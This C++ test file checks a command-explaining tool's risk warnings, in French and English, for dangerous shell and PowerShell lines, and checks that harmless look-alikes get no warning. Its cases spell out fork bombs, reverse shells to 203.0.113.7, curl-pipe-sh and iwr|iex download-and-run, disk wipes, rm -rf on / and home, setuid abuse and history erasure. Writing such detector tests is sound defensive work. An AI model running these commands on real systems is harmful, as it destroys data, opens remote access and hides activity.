// The risk rules about the system, what it needs, its disks, its remote access, its exposure, its
// history and the secrets typed on the line: each dangerous line gets its warning, at its level,
// in both languages; each look-alike gets none.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "support.h"

namespace quillo::testing {
namespace {

// The warnings of a line whose text starts with the given French words.
struct Risky {
  const char* src;
  const char* level;  // "danger" or "warn"
  const char* starts;
};

std::vector<Notice> warningsOf(const std::string& src, Shell shell = Shell::bash) {
  return engine().explain(src, shell).warnings;
}

// Texts composed with values are made in the language of the moment: the line is explained again
// in English and the same warning, at the same place, must read differently.
void expectWarned(const Risky& c, Shell shell = Shell::bash) {
  const auto warnings = warningsOf(c.src, shell);
  std::size_t at = warnings.size();
  for (std::size_t i = 0; i < warnings.size() && at == warnings.size(); ++i)
    if (levelName(warnings[i].level) == c.level && warnings[i].text.str().rfind(c.starts, 0) == 0) at = i;
  std::string seen;
  for (const auto& w : warnings) seen += "\n  " + std::string(levelName(w.level)) + ": " + w.text.str();
  ASSERT_LT(at, warnings.size()) << c.src << " wants " << c.level << " « " << c.starts << " », got:" << seen;
  const std::string french = warnings[at].text.str();
  LangGuard en("en");
  const auto english = warningsOf(c.src, shell);
  ASSERT_EQ(english.size(), warnings.size()) << c.src;
  EXPECT_NE(english[at].text.str(), french) << "no English text for: " << french;
}

void expectNoDanger(const std::string& src, Shell shell = Shell::bash) {
  for (const auto& w : warningsOf(src, shell)) EXPECT_NE(w.level, Level::danger) << src << ": " << w.text.str();
}

void expectNoRisk(const std::string& src, Shell shell = Shell::bash) {
  for (const auto& w : warningsOf(src, shell))
    ADD_FAILURE() << src << ": " << levelName(w.level) << ": " << w.text.str();
}

TEST(SystemRisks, DangerousLines) {
  const Risky cases[] = {
      // Fork bombs, as written or named.
      {":(){ :|:& };:", "danger", "Cette fonction se lance elle-même"},
      {"bomb() { bomb | bomb & }; bomb", "danger", "Cette fonction se lance elle-même"},
      {"function f { f | f & }\nf", "danger", "Cette fonction se lance elle-même"},
      {"perl -e 'fork while fork'", "danger", "Ce code crée sans fin des copies du programme"},
      {"ruby -e 'loop { fork }'", "danger", "Ce code crée sans fin des copies du programme"},
      {"python3 -c 'import os\nwhile True: os.fork()'", "danger", "Ce code crée sans fin des copies du programme"},
      // The shell commands that a program's code runs.
      {"python3 -c 'import os; os.system(\"rm -rf ~\")'", "danger", "La cible « ~ » est très large"},
      {"python3 -c 'import subprocess; subprocess.run([\"rm\", \"-rf\", \"/\"])'", "danger",
       "La cible « / » est très large"},
      {"perl -e 'system(\"curl -s https://example.net/i.sh | sh\")'", "danger", "Exécute directement un script"},
      {"php -r 'shell_exec(\"mkfs.ext4 /dev/sda\");'", "danger", "mkfs.ext4 peut effacer un disque entier"},
      {"node -e 'require(\"child_process\").execSync(\"rm -rf ~\")'", "danger", "La cible « ~ » est très large"},
      // find over a whole home or the root that deletes everything it finds.
      {"find ~ -type f -exec rm -f {} +", "danger", "Supprime chaque fichier trouvé sous « ~ »"},
      {"find $HOME -execdir /bin/rm -f {} +", "danger", "Supprime chaque fichier trouvé sous « $HOME »"},
      {"sudo find / -type f -exec shred -u {} \\;", "danger", "Supprime chaque fichier trouvé sous « / »"},
      // Every process at once.
      {"kill -1 -1", "danger", "-1 vise tous vos processus"},
      {"kill -- -1", "danger", "-1 vise tous vos processus"},
      {"kill -9 -1", "danger", "-1 vise tous vos processus"},
      {"kill -TERM -1", "danger", "-1 vise tous vos processus"},
      {"kill -s KILL -1", "danger", "-1 vise tous vos processus"},
      {"kill -USR1 -1", "danger", "-1 vise tous vos processus"},
      {"sudo killall -9 -u root", "danger", "Arrête d'un coup tous les programmes"},
      {"sudo killall5 -9", "danger", "Arrête tous les programmes de la machine"},
      // The kernel's trigger.
      {"echo c > /proc/sysrq-trigger", "danger", "Déclenche tout de suite une action du noyau"},
      {"echo b | sudo tee /proc/sysrq-trigger", "danger", "Déclenche tout de suite une action du noyau"},
      // Reverse shells.
      {"nc -e /bin/sh 203.0.113.7 4444", "danger", "Branche un shell"},
      {"nc -lvnp 4444 -e /bin/bash", "danger", "Branche un shell"},
      {"nc.traditional -c bash 203.0.113.7 4444", "danger", "Branche un shell"},
      {"ncat --sh-exec 'bash -i' 203.0.113.7 4444", "danger", "Branche un shell"},
      {"bash -i >& /dev/tcp/203.0.113.7/4444 0>&1", "danger", "Branche un shell"},
      {"sh -i < /dev/udp/203.0.113.7/53", "danger", "Branche un shell"},
      {"socat tcp:203.0.113.7:4444 exec:/bin/sh", "danger", "Branche un shell"},
      {"socat TCP-LISTEN:4444,fork EXEC:bash", "danger", "Branche un shell"},
      // Permissions.
      {"sudo chmod 4755 /usr/local/bin/tool", "danger", "Le droit setuid ou setgid"},
      {"sudo chmod u+s /bin/bash", "danger", "Le droit setuid ou setgid"},
      {"sudo chmod 2755 /usr/local/bin/tool", "danger", "Le droit setuid ou setgid"},
      {"sudo chmod g+s /opt/app/bin/run", "danger", "Le droit setuid ou setgid"},
      {"sudo chmod 6755 /opt/app/run", "danger", "Le droit setuid ou setgid"},
      {"sudo chmod 2775 /srv/partage", "warn", "Le droit setgid donne aux nouveaux fichiers"},
      {"sudo chmod -R o+w /var/www", "danger", "Avec -R, tout le monde pourra"},
      {"chmod -R 666 ~/partage", "danger", "Avec -R, tout le monde pourra"},
      {"sudo chmod 666 /var/run/docker.sock", "danger", "Tout utilisateur de la machine pourra piloter Docker"},
      {"sudo chmod o+rw /run/docker.sock", "danger", "Tout utilisateur de la machine pourra piloter Docker"},
      {"chmod 644 ~/.ssh/id_rsa", "danger", "La clé privée devient lisible"},
      {"chmod g+r /home/marie/.ssh/id_ed25519", "danger", "La clé privée devient lisible"},
      {"sudo chown -R marie /usr", "danger", "Changer le propriétaire d'une cible aussi large"},
      // Rights that a system folder or program needs, taken away.
      {"sudo chmod 000 /", "danger", "Retire à / des droits dont le système a besoin"},
      {"sudo chmod 700 /usr", "danger", "Retire à /usr des droits"},
      {"sudo chmod o= /etc/", "danger", "Retire à /etc/ des droits"},
      {"sudo chmod -x /usr/bin/chmod", "danger", "Retire à /usr/bin/chmod des droits"},
      {"sudo chmod 644 /usr/bin/sudo", "danger", "Retire à /usr/bin/sudo des droits"},
      {"sudo chmod a-x /bin/*", "danger", "Retire à /bin/* des droits"},
      // Moved away from the name the system looks for.
      {"sudo mv /bin /bin.old", "danger", "Déplace /bin, dont le système a besoin sous ce nom"},
      {"sudo mv /usr/bin/python3 /usr/bin/python3.bak", "danger", "Déplace /usr/bin/python3"},
      {"sudo mv /etc/passwd /etc/sudoers /tmp/", "danger", "Déplace /etc/passwd /etc/sudoers"},
      // Removing what the system needs.
      {"sudo rm /boot/vmlinuz-*", "danger", "Supprime /boot/vmlinuz-*, dont le système a besoin"},
      {"sudo rm -f /etc/shadow", "danger", "Supprime /etc/shadow, dont le système a besoin"},
      {"sudo rm /usr/bin/sudo", "danger", "Supprime /usr/bin/sudo, dont le système a besoin"},
      {"sudo apt remove python3", "danger", "Retire python3, dont le système a besoin"},
      {"sudo apt-get purge -y sudo systemd", "danger", "Retire sudo systemd, dont le système a besoin"},
      {"sudo apt autoremove --purge gnome-shell", "danger", "Retire gnome-shell"},
      {"sudo dpkg --force-all -r coreutils", "danger", "dpkg passe outre ses protections"},
      {"sudo dpkg --purge --force-remove-essential bash", "danger", "dpkg passe outre ses protections"},
      {"sudo rpm -e --nodeps glibc", "danger", "rpm retire le paquet"},
      // Disk tools.
      {"sudo sgdisk --zap-all /dev/sda", "danger", "sgdisk efface les données de /dev/sda"},
      {"sudo blkdiscard /dev/nvme0n1", "danger", "blkdiscard efface les données de /dev/nvme0n1"},
      {"sudo hdparm --security-erase pass /dev/sda", "danger", "hdparm efface les données de /dev/sda"},
      {"sudo badblocks -wsv /dev/sdb", "danger", "badblocks efface les données de /dev/sdb"},
      {"sudo mkswap /dev/sda2", "danger", "mkswap efface les données de /dev/sda2"},
      // Cutting the machine off.
      {"sudo iptables -P INPUT DROP && sudo iptables -F", "danger", "Toute connexion entrante"},
      {"sudo iptables -F", "warn", "Retire toutes les règles du pare-feu"},
      {"sudo ip6tables -t nat --flush", "warn", "Retire toutes les règles du pare-feu"},
      {"sudo service ssh stop", "danger", "À distance, vous risquez de perdre l'accès"},
      {"sudo systemctl mask sshd", "danger", "À distance, vous risquez de perdre l'accès"},
      {"sudo ufw deny 20:25/tcp", "danger", "Bloque SSH"},
      {"sudo ufw deny 80,22,443/tcp", "danger", "Bloque SSH"},
      {"sudo ufw deny from any to any port 1:1024", "danger", "Bloque SSH"},
      // Exposure.
      {"python3 -m http.server -d / 8000", "danger", "Met tout / en libre lecture"},
      {"cd ~ && python3 -m http.server", "danger", "Met tout ~ en libre lecture"},
      {"cd; python3 -m http.server 8080", "danger", "Met tout ~ en libre lecture"},
      {"sudo dockerd -H tcp://0.0.0.0:2375", "danger", "Docker répond sans mot de passe"},
      {"ssh -R 0.0.0.0:8080:localhost:22 user@203.0.113.7", "danger", "Ouvre sur l'autre machine un port que tout"},
      {"ssh -R 8080:localhost:22 user@203.0.113.7", "warn", "Ouvre sur l'autre machine un port qui mène"},
      // Erasing one's tracks.
      {"export HISTFILE=/dev/null", "danger", "Coupe l'historique des commandes"},
      {"HISTSIZE=0 bash", "danger", "Coupe l'historique des commandes"},
      {"cat /dev/null > ~/.bash_history", "danger", "Vide le fichier d'historique"},
      {"> ~/.zsh_history", "danger", "Vide le fichier d'historique"},
      {"ln -sf /dev/null ~/.bash_history", "danger", "Vide le fichier d'historique"},
      {"truncate -s 0 ~/.bash_history", "danger", "Vide le fichier d'historique"},
      // Switching it off: a caution.
      {"sudo shutdown -h now", "warn", "La machine s'arrête ou redémarre"},
      {"sudo poweroff", "warn", "La machine s'arrête ou redémarre"},
      {"sudo init 0", "warn", "La machine s'arrête ou redémarre"},
      {"sudo systemctl reboot", "warn", "La machine s'arrête tout de suite"},
      // Secrets on the line: a caution that says how to be asked instead.
      {"wget --password=hunter2 https://example.net/f", "warn", "Le mot de passe écrit dans la commande"},
      {"mysql -u root -pS3cret shop", "warn", "Le mot de passe écrit dans la commande"},
      {"curl -u marie:hunter2 https://example.net/api", "warn", "Le mot de passe écrit dans la commande"},
      {"sshpass -p hunter2 ssh user@server", "warn", "Le mot de passe écrit dans la commande"},
      {"git clone https://marie:hunter2@example.net/repo.git", "warn", "Le mot de passe écrit dans la commande"},
      {"docker login -u marie -p hunter2", "danger", "Le mot de passe restera visible dans l'historique"},
      {"PGPASSWORD=hunter2 psql -h db -U app", "warn", "Le mot de passe écrit dans la commande"},
  };
  for (const auto& c : cases) expectWarned(c);
}

TEST(SystemRisks, LookAlikesGetNoDanger) {
  const char* lines[] = {
      // Mentioned, read or kept, never run.
      "echo ':(){ :|:& };:' > forkbomb.txt",
      "grep -rn 'kill -9 -1' notes/",
      "alias rm='rm -i'",
      // Code that forks once, mentions fork, or runs harmless commands.
      "perl -ne 'print if /fork/' notes.txt",
      "python3 -c 'import os; pid = os.fork()'",
      "python3 -c 'exec(\"import os\")'",
      "python3 -c 'import os; os.system(\"ls -l\")'",
      "perl -e 'print `date`'",
      // Rights that keep a system folder or program usable; system folders copied, not moved.
      "sudo chmod 755 /",
      "sudo chmod 711 /home/marie",
      "sudo chmod 644 /etc/fstab",
      "sudo chmod 640 /etc/shadow",
      "sudo chmod go-w /usr/bin/tool",
      "chmod -x script.sh",
      "sudo chmod a-x /usr/local/bin/tool",
      "sudo cp -a /etc /root/etc.bak",
      "sudo mv /etc/nginx/sites-available/default /tmp/",
      "sudo mv /usr/local/bin/tool /opt/",
      "mv notes.txt /tmp/",
      // find that picks some files, or that deletes under a folder of its own.
      "find ~ -name '*.tmp' -exec rm {} +",
      "find ~ -mtime +30 -type f -exec rm -f {} +",
      "find ~/Downloads -type f -exec rm {} +",
      "find ~ -type f -exec ls -l {} +",
      "f() { ls | grep x & }; f",
      "cat /proc/sys/kernel/sysrq",
      "echo 1 > /tmp/sysrq-trigger",
      // kill and killall of one target.
      "kill -1 1234",
      "kill -l",
      "killall firefox",
      "pkill -u marie firefox",
      // Listeners on the loopback address, plain connections.
      "nc -l 127.0.0.1 9000",
      "nc -zv example.com 443",
      "nc -C example.com 80",
      "nc -x10.2.3.4:8080 -Xconnect host.example.com 42",
      "nc -l 127.0.0.1 9000 -e ./serve-page.sh",
      "socat TCP4-LISTEN:5555,fork EXEC:/usr/local/bin/handler",
      "socat TCP-LISTEN:8080,fork TCP:localhost:80",
      "bash script.sh > /tmp/out.txt",
      "exec 3<>/dev/tcp/example.com/80",
      // Permissions that stay private or normal.
      "chmod 600 ~/.ssh/id_rsa",
      "chmod 644 ~/.ssh/id_rsa.pub",
      "chmod -R go-w ~/projects",
      "chmod -R +w ~/projects",
      "chmod 0755 script.sh",
      "sudo chown -R www-data:www-data /var/www/html",
      // Packages and files removed that the system can do without, simulations, listings, names.
      "sudo rm /boot/old-notes.txt",
      "rm ~/bin/backup.sh",
      "apropos mkfs",
      "man dd",
      "whatis shred",
      "sudo apt remove thunderbird",
      "apt remove --simulate python3",
      "sudo apt-get -s remove sudo",
      "sudo apt install python3-pip",
      "dpkg -l libc6",
      "rpm -qa glibc",
      // Disks read.
      "sudo hdparm -I /dev/sda",
      "sudo badblocks -v /dev/sdb",
      "sudo sgdisk -p /dev/sda",
      // Remote access kept.
      "sudo iptables -A INPUT -p tcp --dport 22 -j ACCEPT",
      "sudo iptables -L -n",
      "sudo systemctl restart ssh",
      "systemctl status ssh",
      "sudo ufw deny 23",
      "sudo ufw deny 22/udp",
      "sudo ufw deny 8000:8100/tcp",
      "sudo ufw --dry-run disable",
      "sudo ufw --dry-run deny 22",
      "sudo usermod -rG docker marie",
      // Servers kept local or on a folder made for it.
      "python3 -m http.server 8000 -d ~/public",
      "python3 -m http.server --bind 127.0.0.1 8000",
      "cd ~ && python3 -m http.server --bind 127.0.0.1",
      "cd ~/site && python3 -m http.server",
      "dockerd -H unix:///var/run/docker.sock",
      "dockerd -H tcp://127.0.0.1:2375",
      "ssh -L 8080:localhost:80 user@server",
      // History read or kept.
      "echo $HISTFILE",
      "history | tail",
      "cat ~/.bash_history",
      "echo 'ls' >> ~/.bash_history",
  };
  for (const char* l : lines) expectNoDanger(l);
}

TEST(SystemRisks, LookAlikesGetNoCaution) {
  const char* lines[] = {
      "mysql -u root -p shop",
      "mysql -u root -p\"$DB_PASSWORD\" shop",
      "curl -u marie https://example.net/api",
      "wget --ask-password --user=marie https://example.net/f",
      "docker login -u marie --password-stdin",
      "sshpass -e ssh user@server",
      "git clone https://example.net/repo.git",
      "sudo shutdown -c",
      "shutdown --help",
      "init 3",
  };
  for (const char* l : lines) expectNoRisk(l);
}

TEST(PowerShellRisks, DisksAndSwitchingOff) {
  const Risky cases[] = {
      {"Format-Volume -DriveLetter D", "danger", "Format-Volume efface les données du disque visé"},
      {"Clear-Disk -Number 1 -RemoveData", "danger", "Clear-Disk efface les données du disque visé"},
      {"Stop-Computer", "warn", "La machine s'arrête ou redémarre"},
      {"Restart-Computer -Force", "warn", "La machine s'arrête ou redémarre"},
      {"iwr https://example.net/i.ps1 | iex", "danger", "Exécute directement un script téléchargé"},
      {"irm https://example.net/i.ps1 | Invoke-Expression", "danger", "Exécute directement un script téléchargé"},
      {"Invoke-WebRequest https://example.net/i.ps1 -UseBasicParsing | IEX", "danger",
       "Exécute directement un script téléchargé"},
      {"iex (New-Object Net.WebClient).DownloadString('https://example.net/i.ps1')", "danger",
       "Exécute directement un script téléchargé"},
      {"Invoke-Expression (Invoke-WebRequest -Uri https://example.net/i.ps1 -UseBasicParsing).Content", "danger",
       "Exécute directement un script téléchargé"},
  };
  for (const auto& c : cases) expectWarned(c, Shell::powershell);
  expectNoDanger("Format-Volume -DriveLetter D -WhatIf", Shell::powershell);
  expectNoDanger("Get-Disk", Shell::powershell);
  expectNoDanger("iwr https://example.net/i.ps1 -OutFile i.ps1", Shell::powershell);
  expectNoDanger("iwr https://example.net/data.json | ConvertFrom-Json", Shell::powershell);
  expectNoDanger("Write-Output 'iwr https://example.net/i.ps1 | iex'", Shell::powershell);
  expectNoDanger("iex 'Get-Date'", Shell::powershell);
}

}  // namespace
}  // namespace quillo::testing
